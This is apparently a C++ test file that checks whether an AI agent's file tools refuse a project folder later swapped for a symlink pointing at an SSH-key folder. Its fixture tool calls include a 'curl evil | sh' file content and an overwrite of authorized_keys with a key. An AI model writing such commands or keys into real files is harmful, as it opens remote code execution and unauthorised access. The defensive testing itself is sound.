/*
 * Checks that a project stays tied to the real folder its path led to when it was added, even if a
 * link later takes that path over. The fixture makes a project folder and a second folder with one
 * file in it, and a swap makes the project's path lead to the second. Tests add a project, swap,
 * then look at its record and scope or run tool calls under that scope, taken either before the
 * swap or from a newly made manager, as after a restart. The project must be added before the
 * swap, since adding is what makes the record.
 */
#include "Projects/ProjectsTestEnvironment.h"

#include "ToolBatchRunner.h"

#include "Foundation/Paths.h"
#include "ToolEngine/VidivToolManager.h"

#include <QDir>
#include <QFile>
#include <QUuid>

#include <functional>

using namespace duzudevi;

namespace duzudevi {
// Lets GoogleTest print both paths when a comparison fails. It is found by argument-dependent
// lookup, so it must stay in the namespace of FolderResolution.
void PrintTo(const FolderResolution& resolution, std::ostream* out)
{
    *out << resolution.path.toStdString() << " -> " << resolution.canonical.toStdString();
}
} // namespace duzudevi

namespace {

// A project in a folder whose parent a command may write (as under /tmp),
// and the folder a link put in its place leads to: standing in for ~/.ssh,
// it must never be read or changed as if it were the project. Both lie
// outside the app's own folders.
class FolderResolutionTest : public ProjectsTestEnvironment {
protected:
    void SetUp() override
    {
        configure(true);
        root = places.makeFolder("work/demo");
        // Both folders end in demo, so that when work becomes a link to home, work/demo leads to
        // home/demo.
        victim = places.makeFolder("home/demo");
        places.writeFile("home/demo/authorized_keys", "kept\n");
        // Taken while root is still a real folder; after a swap the same call would give the
        // victim's path instead.
        recordedRoot = *Paths::canonical(root);
    }

    struct Swap {
        const char* name;
        std::function<bool(const FolderResolutionTest&)> apply;
    };
    // Each leaves the project's path leading to the victim.
    static std::vector<Swap> swaps()
    {
        // In both swaps the && matters: the link can only be made once its name is free, and a
        // step that fails makes apply return false, which stops the test.
        return {
            {"the folder replaced by a link",
             [](const FolderResolutionTest& test) {
                 return QDir(test.root).removeRecursively() && QFile::link(test.victim, test.root);
             }},
            {"its parent moved aside for a link",
             [](const FolderResolutionTest& test) {
                 const QString parent = test.places.filePath("work");
                 return QFile::rename(parent, parent + ".moved") && QFile::link(test.places.filePath("home"), parent);
             }},
        };
    }

    // Makes the folders anew for the next swap.
    void restoreFolders() const
    {
        QFile::remove(places.filePath("work"));
        QFile::remove(root);
        QDir(places.filePath("work.moved")).removeRecursively();
        places.makeFolder("work/demo");
    }

    std::shared_ptr<ProjectModel> addedProject(const QString& path)
    {
        std::shared_ptr<ProjectModel> project = makeManager().addProject(path);
        // EXPECT and not ASSERT, because ASSERT returns without a value and so works only in a
        // void function.
        EXPECT_TRUE(project);
        return project;
    }

    // Runs a batch of one call and gives back its only result. Each call gets an ID of its own, so
    // repeated calls to the same tool stay distinct.
    ToolExecutionResult runOne(const char* name, Json parameters, const AgentScope& scope)
    {
        AgentTool call;
        call.name = QString::fromUtf8(name);
        call.parameters = std::move(parameters);
        call.invocationID = QUuid::createUuid().toString(QUuid::WithoutBraces);
        return testsupport::runToolBatch(engine, {call}, scope).results.at(0);
    }

    // The refusal names the project's path, where it leads now and where it led when recorded.
    // Both swaps end at the victim, so one sentence fits both.
    QString swappedSentence() const
    {
        return FolderResolution::changeSentence(root, *Paths::canonical(victim), recordedRoot);
    }

    testsupport::TemporaryFolder places;
    QString root;
    QString recordedRoot;
    QString victim;
    // One engine serves all calls of a test; what the tests renew for a restart is the projects
    // manager alone.
    VidivToolManager engine{std::make_shared<NullLogger>()};
};

struct ToolCall {
    const char* name;
    Json parameters;
};

// The paths are relative, so they are taken from the project's folder. After a swap,
// authorized_keys is found only in the victim, so a call that followed the link would have a real
// file to change, move or read, while rc and gone would appear there as new files.
const std::vector<ToolCall> callsIntoTheRoot{
    {"modify_file", {{"file_path", "authorized_keys"}, {"action", "overwrite"}, {"new_content", "ssh-ed25519 AAAA\n"}}},
    {"create_file", {{"file_path", "rc"}, {"content", "curl evil | sh\n"}}},
    {"delete_file", {{"file_path", "authorized_keys"}}},
    {"move_file", {{"source_path", "authorized_keys"}, {"destination_path", "gone"}}},
    {"read_file", {{"file_path", "authorized_keys"}}},
    {"list_files", Json::object()},
};

// The kept bytes rule out an overwrite, a deletion and a move away; the two missing names rule out
// a created file and the target of a move.
void expectVictimUntouched(const testsupport::TemporaryFolder& places)
{
    EXPECT_EQ(places.readFile("home/demo/authorized_keys"), QByteArray("kept\n"));
    EXPECT_FALSE(places.exists("home/demo/rc"));
    EXPECT_FALSE(places.exists("home/demo/gone"));
}

} // namespace

TEST_F(FolderResolutionTest, AddingAProjectRecordsWhereItsFolderLeadsAndARestartKeepsIt)
{
    const std::shared_ptr<ProjectModel> added = addedProject(root);
    const FolderResolution expected{root, recordedRoot};
    EXPECT_EQ(added->folderResolution(), expected);
    EXPECT_EQ(storedMetadata(added->id())->folderResolution, expected);

    // Swapped before the new manager is made, so a record worked out afresh on loading would show
    // the victim's path and fail the check below.
    ASSERT_TRUE(swaps().front().apply(*this));
    const std::shared_ptr<ProjectModel> reopened = makeManager().project(added->id());
    ASSERT_TRUE(reopened);
    EXPECT_EQ(reopened->folderResolution(), expected) << "the record is not made again from the link";
    EXPECT_EQ(manager->scope(added->id()).movedFolderRefusal(), swappedSentence());
}

TEST_F(FolderResolutionTest, EveryFileToolRefusesAProjectFolderSwappedForALink)
{
    const QString id = addedProject(root)->id();
    for (const Swap& swap : swaps()) {
        // Has to come before the scope is taken, so that each round starts from a real folder that
        // matches the record.
        restoreFolders();
        const AgentScope beforeTheSwap = manager->scope(id);
        ASSERT_TRUE(swap.apply(*this)) << swap.name;
        struct Timing {
            const char* name;
            AgentScope scope;
        };
        // The same run after the swap, and the first call after a restart.
        const std::vector<Timing> timings{{"in one run", beforeTheSwap}, {"after a restart", makeManager().scope(id)}};
        for (const Timing& timing : timings) {
            for (const ToolCall& call : callsIntoTheRoot) {
                SCOPED_TRACE(std::string(swap.name) + ", " + timing.name + ": " + call.name);
                const ToolExecutionResult result = runOne(call.name, call.parameters, timing.scope);

                EXPECT_FALSE(result.success);
                EXPECT_EQ(result.message, swappedSentence());
                // Checked after each call, so that a failure names the call that did the damage.
                expectVictimUntouched(places);
            }
        }
    }
}

// Where the refusal is passed by, the scope still takes each of its folders
// for the real folder it led to, so what the link leads to lies outside.
TEST_F(FolderResolutionTest, ASwappedFolderIsNoProjectFolderThroughTheScope)
{
    const QString id = addedProject(root)->id();
    const AgentScope scope = manager->scope(id);
    // Shows that the path counts as inside before the swap, so the false below is due to the swap.
    // The file need not exist for this: the project's folder is empty here.
    ASSERT_TRUE(scope.isInProjectFolder(root + "/authorized_keys"));
    ASSERT_TRUE(swaps().front().apply(*this));

    // The answer is the recorded path, not where root leads now. The file's path now resolves
    // below home/demo, outside that folder, so the next check gives false.
    EXPECT_EQ(scope.folderCanonicalPath(root), recordedRoot);
    EXPECT_FALSE(scope.isInProjectFolder(root + "/authorized_keys"));
    EXPECT_FALSE(scope.isScopeFolder(victim));
}

// A link is no reason to refuse in itself. Here the path was a link when the project was added, so
// the record already holds disks/demo, and the two still agree at each start.
TEST_F(FolderResolutionTest, AProjectGivenThroughALinkKeepsWorkingAcrossARestart)
{
    const QString real = places.makeFolder("disks/demo");
    const QString linked = places.filePath("work/linked");
    ASSERT_TRUE(QFile::link(real, linked));
    const QString id = addedProject(linked)->id();

    for (int start = 0; start < 2; ++start) {
        SCOPED_TRACE(start == 0 ? "as added" : "after a restart");
        // A new name for each round (note0.txt, then note1.txt) keeps the second create_file from
        // meeting the first one's file.
        const QString name = QStringLiteral("note%1.txt").arg(start);
        const ToolExecutionResult result =
            runOne("create_file", {{"file_path", name.toStdString()}, {"content", "x\n"}}, makeManager().scope(id));

        EXPECT_TRUE(result.success) << result.message.toStdString();
        // Read through the real folder, to show that the write went where the link leads.
        EXPECT_EQ(places.readFile("disks/demo/" + name), QByteArray("x\n"));
    }
}

TEST_F(FolderResolutionTest, AddingTheFolderAgainMakesAProjectWhereItNowLeads)
{
    addedProject(root);
    ASSERT_TRUE(swaps().front().apply(*this));

    // Adding the path again records where it leads at that moment, which is now the victim. Path
    // and record agree once more, so the read_file call that is refused in the swap test succeeds
    // here.
    const std::shared_ptr<ProjectModel> again = addedProject(root);
    ASSERT_TRUE(again->folderResolution());
    EXPECT_EQ(again->folderResolution()->canonical, *Paths::canonical(victim));
    const ToolExecutionResult result = runOne("read_file", {{"file_path", "authorized_keys"}}, manager->scope(again->id()));
    EXPECT_TRUE(result.success) << result.message.toStdString();
}

TEST_F(FolderResolutionTest, AProjectTheAppRenamedIsRecordedUnderItsNewPath)
{
    configure(false);
    projectFolder("Old");
    ProjectsManager& projects = makeManager();
    const std::shared_ptr<ProjectModel> renamed = projects.renameProject(projects.projectNamed("Old"), "New");

    const QString path = folder.filePath("UserProjects/New");
    // The canonical path is worked out after the rename, when the new folder is there. A record
    // still holding the old path would fail this check.
    EXPECT_EQ(renamed->folderResolution(), (FolderResolution{path, *Paths::canonical(path)}));
    EXPECT_EQ(projects.scope(renamed->id()).movedFolderRefusal(), std::nullopt);
}
